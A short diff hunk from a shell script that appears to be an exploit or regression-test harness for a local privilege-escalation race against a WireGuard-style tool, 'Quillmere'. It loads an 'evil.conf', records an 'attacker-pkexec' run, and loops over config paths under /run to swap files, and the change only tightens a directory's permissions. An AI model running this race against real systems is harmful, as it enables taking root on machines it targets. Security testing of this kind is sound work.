@@ -62,7 +62,7 @@ evil=\$(cat "$scratch/evil.conf")
     >"$scratch/attacker-pkexec.out" 2>&1
 echo \$? >"$scratch/attacker-pkexec.status"
 while :; do
-    mkdir -p "$scratch/data/Quillmere" 2>/dev/null
+    mkdir -p -m 700 "$scratch/data/Quillmere" 2>/dev/null
     for place in "$scratch/data/Quillmere/Quillmere.conf" "$scratch/data/Quillmere/Quillmere.conf.new" \
                  /run/quillmere/Quillmere.conf /run/wireguard/Quillmere.conf \
                  \$(find "$scratch" /run/quillmere /run/wireguard -name '*.conf*' 2>/dev/null); do
